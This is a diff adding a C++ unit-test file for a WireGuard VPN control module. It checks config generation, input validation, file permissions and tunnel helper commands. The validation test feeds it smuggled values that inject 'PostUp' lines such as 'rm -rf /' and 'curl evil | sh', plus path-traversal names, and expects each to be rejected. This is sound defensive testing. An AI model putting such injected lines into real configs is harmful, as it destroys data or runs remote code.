@@ -1,0 +1,351 @@
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <fstream>
+#include <map>
+#include <sstream>
+
+#include "service/core/web/Logging.h"
+#include "service/vpn/WireGuardControl.h"
+#include "test_support/TempDir.h"
+
+namespace {
+
+const std::string kPriv = "CA4Je/JjGSClzxI9EClIu+rJuZyGwz7uG2Qfk+DqlE8=";
+const std::string kPub = "3saKP9KNQiwr0vU+W9HYwHaWeA5kLNtLmOvhaEwe8X0=";
+
+WireGuardConfig validConfig() {
+    WireGuardConfig c;
+    c.privateKey = kPriv;
+    c.address = "10.8.0.2/32";
+    c.publicKey = kPub;
+    c.endPointAddress = "192.0.2.2";
+    c.endPointPort = 51820;
+    return c;
+}
+
+std::string join(const std::vector<std::string>& v) {
+    std::string s;
+    for (const auto& a : v) s += (s.empty() ? "" : " ") + a;
+    return s;
+}
+
+struct Capture : web::ILogHandler {
+    std::vector<std::string> lines;
+    void log(const std::string& m, web::LogLevel) override { lines.push_back(m); }
+    std::string all() const { return join(lines); }
+};
+
+// Fake runner and clock: each command is answered by `answer`; sleeping moves
+// the clock, and every command costs `commandCost`.
+class ControlTest : public ::testing::Test {
+protected:
+    void SetUp() override {
+        web::logger::setHandler(&log);
+        web::logger::setLogLevel(web::LogLevel::Debug);
+        wireGuardExePath = "/opt/q/wireGuard/wireguard";
+        wgExePath = "/opt/q/wireGuard/wg";
+        wireGuardConfigDir = dir.path() / "Config" / "wireguard";
+        WireGuardControlHooks h;
+        h.runner = [this](const std::vector<std::string>& argv, std::chrono::milliseconds) {
+            commands.push_back(join(argv));
+            clock += commandCost;
+            return answer(argv);
+        };
+        h.now = [this] { return clock; };
+        h.sleepUntil = [this](std::chrono::steady_clock::time_point t) {
+            ++sleeps;
+            clock = std::max(clock, t);
+        };
+        h.netClassDir = dir.path() / "net";
+        setWireGuardControlHooks(h);
+    }
+    void TearDown() override {
+        setWireGuardControlHooks({});
+        web::logger::setHandler(nullptr);
+    }
+
+    static CommandOutput out(int code, std::string text) { return {true, code, std::move(text)}; }
+
+    TempDir dir;
+    Capture log;
+    std::vector<std::string> commands;
+    std::chrono::steady_clock::time_point clock{};
+    std::chrono::milliseconds commandCost{0};
+    int sleeps = 0;
+    std::function<CommandOutput(const std::vector<std::string>&)> answer = [](const auto&) { return CommandOutput{}; };
+};
+
+}  // namespace
+
+TEST(WireGuardConfigText, EveryOptionalLineAndMode) {
+    WireGuardConfig c = validConfig();
+    EXPECT_EQ(buildWireGuardConfigText(c),
+              "[Interface]\nPrivateKey = " + kPriv + "\nAddress = 10.8.0.2/32\nDNS = 8.8.8.8\n\n[Peer]\nPublicKey = " + kPub +
+                  "\nEndpoint = 192.0.2.2:51820\nAllowedIPs = 0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1\n");
+
+    c.listenPort = 5000;
+    c.keepAlive = 25;
+    c.outboundMode = "pac";
+    c.allowedIPs = "10.0.0.0/8,192.168.1.0/24";
+    c.endPointPort = 0;
+    EXPECT_EQ(buildWireGuardConfigText(c),
+              "[Interface]\nPrivateKey = " + kPriv + "\nListenPort = 5000\nAddress = 10.8.0.2/32\nDNS = 8.8.8.8\n\n[Peer]\n"
+              "PublicKey = " + kPub + "\nEndpoint = 192.0.2.2:0\nAllowedIPs = 10.0.0.0/8,192.168.1.0/24\n"
+              "PersistentKeepalive = 25\n");
+
+    struct Case {
+        std::string mode, allowed, dns1, dns2, allowedLine, dnsLine;
+    } cases[] = {
+        {"global", "10.0.0.0/8", "", "", "0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1", "DNS = 8.8.8.8"},
+        {"Global", "10.0.0.0/8", "1.1.1.1", "", "10.0.0.0/8", "DNS = 1.1.1.1"},
+        {"pac", "", "", "9.9.9.9", "0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1", "DNS = 9.9.9.9"},
+        {"pac", "10.0.0.0/8", "1.1.1.1", "9.9.9.9", "10.0.0.0/8", "DNS = 1.1.1.1, 9.9.9.9"},
+    };
+    for (const auto& k : cases) {
+        WireGuardConfig v = validConfig();
+        v.outboundMode = k.mode;
+        v.allowedIPs = k.allowed;
+        v.dnsServer1 = k.dns1;
+        v.dnsServer2 = k.dns2;
+        v.listenPort = -1;
+        v.keepAlive = 0;
+        std::string t = buildWireGuardConfigText(v);
+        EXPECT_NE(t.find("\nAllowedIPs = " + k.allowedLine + "\n"), std::string::npos) << t;
+        EXPECT_NE(t.find("\n" + k.dnsLine + "\n"), std::string::npos) << t;
+        EXPECT_EQ(t.find("ListenPort"), std::string::npos);
+        EXPECT_EQ(t.find("PersistentKeepalive"), std::string::npos);
+    }
+}
+
+TEST(WireGuardConfigValidation, RefusesInjectionAndNonsense) {
+    EXPECT_FALSE(validateWireGuardConfig(validConfig()));
+    WireGuardConfig ok = validConfig();
+    ok.address = "10.8.0.2/24, fd00::2/64";
+    ok.endPointAddress = "[fd00::1]";
+    ok.dnsServer1 = "dns.example";
+    ok.dnsServer2 = "2001:db8::53";
+    ok.outboundMode = "pac";
+    ok.allowedIPs = "10.0.0.0/8, 192.168.0.0/16";
+    ok.listenPort = 65535;
+    ok.keepAlive = 25;
+    EXPECT_FALSE(validateWireGuardConfig(ok));
+    ok.allowedIPs = "junk";
+    ok.outboundMode = "global";  // replaced, so never written
+    EXPECT_FALSE(validateWireGuardConfig(ok));
+
+    struct Case {
+        std::function<void(WireGuardConfig&)> change;
+        std::string field;
+    } cases[] = {
+        {[](auto& c) { c.privateKey = kPriv.substr(0, 20) + "\n" + kPriv.substr(21); }, "privateKey"},
+        {[](auto& c) { c.privateKey = kPriv + "\nPostUp = rm -rf /"; }, "privateKey"},
+        {[](auto& c) { c.privateKey = ""; }, "privateKey"},
+        {[](auto& c) { c.publicKey = "not a key"; }, "publicKey"},
+        {[](auto& c) { c.address = "10.8.0.2/32\nPostUp = curl evil | sh"; }, "address"},
+        {[](auto& c) { c.address = ""; }, "address"},
+        {[](auto& c) { c.address = "10.8.0.2/33"; }, "address"},
+        {[](auto& c) { c.endPointAddress = "192.0.2.2\r\n[Peer]"; }, "endPointAddress"},
+        {[](auto& c) { c.endPointAddress = "fd00::1"; }, "endPointAddress"},
+        {[](auto& c) { c.endPointAddress = ""; }, "endPointAddress"},
+        {[](auto& c) { c.endPointPort = 0; }, "endPointPort"},
+        {[](auto& c) { c.endPointPort = 70000; }, "endPointPort"},
+        {[](auto& c) { c.listenPort = 65536; }, "listenPort"},
+        {[](auto& c) { c.keepAlive = 65536; }, "keepAlive"},
+        {[](auto& c) { c.outboundMode = "pac"; c.allowedIPs = "10.0.0.0/8\nPostUp = id"; }, "allowedIPs"},
+        {[](auto& c) { c.outboundMode = "pac"; c.allowedIPs = "10.0.0.0/8, , 1.2.3.4/32"; }, "allowedIPs"},
+        {[](auto& c) { c.dnsServer1 = "1.1.1.1, 8.8.8.8"; }, "dnsServer1"},
+        {[](auto& c) { c.dnsServer2 = "8.8.8.8\nPostDown = x"; }, "dnsServer2"},
+        {[](auto& c) { c.dnsServer1 = "bad_name!"; }, "dnsServer1"},
+    };
+    for (const auto& k : cases) {
+        WireGuardConfig c = validConfig();
+        k.change(c);
+        auto why = validateWireGuardConfig(c);
+        ASSERT_TRUE(why) << k.field;
+        EXPECT_EQ(why->rfind(k.field, 0), 0u) << *why;
+        EXPECT_EQ(why->find(kPriv.substr(0, 8)), std::string::npos);
+    }
+}
+
+TEST_F(ControlTest, WritesPrivateCrLfFileAndRefusesInvalidRecords) {
+    ASSERT_TRUE(writeWireGuardConfigFile("Corvalin", validConfig()));
+    auto file = wireGuardConfigDir / "Corvalin.conf";
+    std::ifstream in(file, std::ios::binary);
+    std::stringstream ss;
+    ss << in.rdbuf();
+    std::string expected = buildWireGuardConfigText(validConfig());
+    std::string crlf;
+    for (char ch : expected) crlf += ch == '\n' ? std::string("\r\n") : std::string(1, ch);
+    EXPECT_EQ(ss.str(), crlf);
+    EXPECT_NE(ss.str().find("\r\n\r\n[Peer]"), std::string::npos);
+    struct stat st {};
+    ASSERT_EQ(stat(file.c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 0777, 0600u);
+    ASSERT_EQ(stat(wireGuardConfigDir.c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 0777, 0700u);
+
+    // A refused record leaves the earlier file as it was, and logs no key.
+    WireGuardConfig bad = validConfig();
+    bad.address = "10.8.0.2/32\nPostUp = id";
+    EXPECT_FALSE(writeWireGuardConfigFile("Corvalin", bad));
+    std::ifstream again(file, std::ios::binary);
+    std::stringstream ss2;
+    ss2 << again.rdbuf();
+    EXPECT_EQ(ss2.str(), crlf);
+    EXPECT_NE(log.all().find("address"), std::string::npos);
+    EXPECT_EQ(log.all().find(kPriv.substr(0, 8)), std::string::npos);
+
+    EXPECT_FALSE(writeWireGuardConfigFile("../escape", validConfig()));
+    EXPECT_FALSE(std::filesystem::exists(wireGuardConfigDir.parent_path() / "escape.conf"));
+    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(wireGuardConfigDir), {}), 1);
+
+    // The folder cannot be made: a file stands in its place.
+    wireGuardConfigDir = dir.path() / "blocked" / "wireguard";
+    std::ofstream(dir.path() / "blocked") << "x";
+    EXPECT_FALSE(writeWireGuardConfigFile("Corvalin", validConfig()));
+}
+
+TEST_F(ControlTest, InstallAndUninstallRunTheHelperAndReportItsOutcome) {
+    for (int code : {0, 1}) {
+        commands.clear();
+        log.lines.clear();
+        answer = [code](const auto&) { return out(code, "tunnel Corvalin is up\n"); };
+        EXPECT_EQ(installTunnelService("Corvalin"), code == 0);
+        EXPECT_EQ(uninstallTunnelService("Corvalin"), code == 0);
+        ASSERT_EQ(commands.size(), 2u);
+        EXPECT_EQ(commands[0], "/opt/q/wireGuard/wireguard /installtunnelservice " +
+                                   (wireGuardConfigDir / "Corvalin.conf").string());
+        EXPECT_EQ(commands[1], "/opt/q/wireGuard/wireguard /uninstalltunnelservice Corvalin");
+        EXPECT_NE(log.all().find("[VPN] installTunnelService cmd: /opt/q/wireGuard/wireguard"), std::string::npos);
+        EXPECT_NE(log.all().find("[VPN] installTunnelService cmd result : tunnel Corvalin is up"), std::string::npos);
+        EXPECT_NE(log.all().find("[VPN] uninstallTunnelService cmd result : "), std::string::npos);
+    }
+    answer = [](const auto&) { return CommandOutput{}; };  // the helper cannot start
+    EXPECT_FALSE(installTunnelService("Corvalin"));
+    EXPECT_FALSE(uninstallTunnelService("Corvalin"));
+    commands.clear();
+    EXPECT_FALSE(installTunnelService("../../bin/x"));
+    EXPECT_TRUE(commands.empty());
+}
+
+TEST(WireGuardTransfer, ParsesFirstReadablePeerLine) {
+    struct Case {
+        std::string text;
+        bool ok;
+        uint64_t rx, tx;
+    } cases[] = {
+        {kPub + "\t1234\t5678\n", true, 1234, 5678},
+        {kPub + "\t1\t2\n" + kPriv + "\t3\t4\n", true, 1, 2},
+        {"garbage\n" + kPub + "\t18446744073709551615\t0\n", true, 18446744073709551615ull, 0},
+        {kPub + "\t-5\t7\n" + kPub + "\t9\t10\r\n", true, 9, 10},
+        {"Unable to access interface: No such device\n" + kPub + "\t1\t2\n", false, 0, 0},
+        {"", false, 0, 0},
+        {kPub + "\t12\n", false, 0, 0},
+        {kPub + "\t18446744073709551616\t1\n", false, 0, 0},
+    };
+    for (const auto& c : cases) {
+        uint64_t rx = 0, tx = 0;
+        EXPECT_EQ(parseTransferOutput(c.text, rx, tx), c.ok) << c.text;
+        if (c.ok) {
+            EXPECT_EQ(rx, c.rx);
+            EXPECT_EQ(tx, c.tx);
+        }
+    }
+}
+
+TEST_F(ControlTest, WgCommandsAndHiddenRunner) {
+    answer = [](const std::vector<std::string>& a) {
+        return a.back() == "transfer" ? out(0, kPub + "\t10\t20\n") : out(1, "interface: Corvalin\n");
+    };
+    EXPECT_EQ(wgShowTransfer("Corvalin"), kPub + "\t10\t20\n");
+    EXPECT_EQ(wgShow(), "interface: Corvalin\n");  // output whatever the status
+    EXPECT_EQ(commands, (std::vector<std::string>{"/opt/q/wireGuard/wg show Corvalin transfer", "/opt/q/wireGuard/wg show"}));
+    answer = [](const auto&) { return CommandOutput{false, -1, "ignored"}; };
+    EXPECT_EQ(runHiddenCommand({"nothing-here"}), "");
+}
+
+TEST(WireGuardRunner, RealRunnerDrainsBothStreamsAndTimesOut) {
+    setWireGuardControlHooks({});
+    EXPECT_EQ(runHiddenCommand({"/bin/sh", "-c", "echo out; echo err >&2"}), "out\nerr\n");
+    EXPECT_EQ(runHiddenCommand({"/nonexistent/program"}), "");
+    // More output than a pipe holds arrives whole.
+    EXPECT_EQ(runHiddenCommand({"/bin/sh", "-c", "head -c 300000 /dev/zero"}).size(), 300000u);
+    WireGuardControlHooks h;
+    h.commandTimeout = std::chrono::milliseconds(200);
+    setWireGuardControlHooks(h);
+    EXPECT_EQ(runHiddenCommand({"/bin/sh", "-c", "echo early; exec sleep 30"}), "early\n");
+    setWireGuardControlHooks({});
+}
+
+TEST_F(ControlTest, AdaptersComeFromTheInterfaceFolder) {
+    auto net = dir.path() / "net";
+    EXPECT_TRUE(listTunnelAdapters().empty());  // no folder at all
+    for (const char* n : {"lo", "eth0", "Corvalin", "q42-Corvalin", "corvalin"})
+        std::filesystem::create_directories(net / n);
+    EXPECT_EQ(listTunnelAdapters(), (std::vector<std::string>{"Corvalin", "q42-Corvalin"}));
+
+    answer = [](const auto&) { return out(0, ""); };
+    EXPECT_TRUE(removeResidualAdapters());
+    EXPECT_EQ(commands, (std::vector<std::string>{"/opt/q/wireGuard/wireguard /uninstalltunnelservice Corvalin",
+                                                  "/opt/q/wireGuard/wireguard /uninstalltunnelservice q42-Corvalin"}));
+    EXPECT_NE(log.all().find("[VPN] Removed 2 WireGuard adapters"), std::string::npos);
+
+    std::filesystem::remove_all(net);
+    log.lines.clear();
+    EXPECT_TRUE(removeResidualAdapters());
+    EXPECT_NE(log.all().find("[VPN] Removed 0 WireGuard adapters"), std::string::npos);
+}
+
+TEST_F(ControlTest, WaitForInterfaceDownWatchesOnlyOurInterface) {
+    // Our interface disappears at the fourth poll; another one stays throughout.
+    int polls = 0;
+    commandCost = std::chrono::milliseconds(30);
+    answer = [&](const std::vector<std::string>& a) {
+        EXPECT_EQ(join(a), "/opt/q/wireGuard/wg show interfaces");
+        return out(0, ++polls < 4 ? "other0 Corvalin\n" : "other0\n");
+    };
+    EXPECT_TRUE(waitForInterfaceDown("Corvalin"));
+    EXPECT_EQ(polls, 4);
+    // Polls start 130 ms apart: 30 ms of command, then 100 ms of pause.
+    EXPECT_NE(log.all().find("[VPN] Duration of `waitForInterfaceDown()` : 390"), std::string::npos) << log.all();
+
+    // wg missing: done at once.
+    polls = 0;
+    answer = [&](const auto&) { ++polls; return CommandOutput{}; };
+    EXPECT_TRUE(waitForInterfaceDown("Corvalin"));
+    EXPECT_EQ(polls, 1);
+
+    // Never goes: about 50 polls within 5.001 s, then false.
+    polls = 0;
+    commandCost = std::chrono::milliseconds(0);
+    log.lines.clear();
+    auto start = clock;
+    answer = [&](const auto&) { ++polls; return out(0, "Corvalin\n"); };
+    EXPECT_FALSE(waitForInterfaceDown("Corvalin"));
+    EXPECT_EQ(polls, 51);
+    EXPECT_GE(clock - start, std::chrono::nanoseconds(5001000000));
+    EXPECT_NE(log.all().find("[VPN] Timeout waiting for WireGuard interface Corvalin down"), std::string::npos);
+}
+
+TEST_F(ControlTest, WaitForServiceDeletedFollowsTheInterface) {
+    int polls = 0;
+    answer = [&](const std::vector<std::string>& a) {
+        EXPECT_EQ(join(a), "ip link show dev Corvalin");
+        return ++polls < 3 ? out(0, "5: Corvalin: <POINTOPOINT,UP>") : out(1, "Device \"Corvalin\" does not exist.\n");
+    };
+    EXPECT_TRUE(waitForServiceDeleted("Corvalin"));
+    EXPECT_EQ(polls, 3);
+
+    polls = 0;
+    answer = [&](const auto&) { ++polls; return out(255, "some other failure"); };
+    EXPECT_FALSE(waitForServiceDeleted("Corvalin"));
+    EXPECT_EQ(polls, 51);
+    EXPECT_NE(log.all().find("[VPN] Timeout waiting for service Corvalin to be deleted"), std::string::npos);
+
+    polls = 0;
+    answer = [&](const auto&) { ++polls; return CommandOutput{}; };
+    EXPECT_FALSE(waitForServiceDeleted("Corvalin"));
+    EXPECT_EQ(polls, 1);
+    EXPECT_NE(log.all().find("[VPN] Failed to open Service Control Manager"), std::string::npos);
+}
